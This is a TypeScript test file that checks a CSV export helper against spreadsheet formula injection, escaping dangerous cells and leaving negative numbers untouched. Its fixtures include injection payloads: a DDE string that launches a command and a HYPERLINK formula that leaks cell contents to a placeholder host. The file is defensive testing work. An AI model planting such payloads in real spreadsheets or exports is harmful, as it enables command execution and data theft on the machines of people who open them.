/*
 * Checks through csvText which cells get a leading apostrophe and quotes, and which negative
 * numbers and dash-only texts pass untouched. The helper drops the byte-order mark and splits on
 * CRLF only, so a cell holding a lone \n or \r stays in one piece.
 */
import { describe, expect, it } from 'vitest';
import { csvText } from './csv';

/** The lines of a CSV text, without its byte-order mark. */
const lines = async (header: string[], rows: string[][]) =>
  (await csvText(header, rows)).slice(1).split('\r\n');

describe('CSV cells a spreadsheet would run as a formula', () => {
  // [cell, as written]; a cell without the second is written as it is.
  it.each<[string, string?]>([
    ['-4.5'],
    ['-1e3'],
    ['-2.5E-7'],
    ['-.5'],
    ['-0'],
    ['---'],
    ['-'],
    ['4.5'],
    ['engine speed'],
    ["-2+3+cmd|' /C calc'!A0", `"'-2+3+cmd|' /C calc'!A0"`],
    [
      '-1+HYPERLINK("http://x.example/?leak="&A1,"y")',
      `"'-1+HYPERLINK(""http://x.example/?leak=""&A1,""y"")"`,
    ],
    ['-4.5+1', `"'-4.5+1"`],
    ['-1e3*2', `"'-1e3*2"`],
    ['-4.5\n=1', `"'-4.5\n=1"`],
    ['--1', `"'--1"`],
    ['-A1', `"'-A1"`],
    ['=1+1', `"'=1+1"`],
    ['+1', `"'+1"`],
    ['@SUM(A1)', `"'@SUM(A1)"`],
    ['\t=1', `"'\t=1"`],
    ['\r=1', `"'\r=1"`],
  ])('%j is written as %j', async (cell, written = cell) => {
    // Index 1 is the data row, after the heading "v".
    expect((await lines(['v'], [[cell]]))[1]).toBe(written);
  });

  // Headings carry parameter names sent by the device, so they need the same escaping; "time"
  // shows that a plain heading stays bare.
  it('escapes a heading as it escapes a value', async () => {
    expect((await lines(['-1+A1', 'time'], [['1', '2']]))[0]).toBe(`"'-1+A1",time`);
  });
});
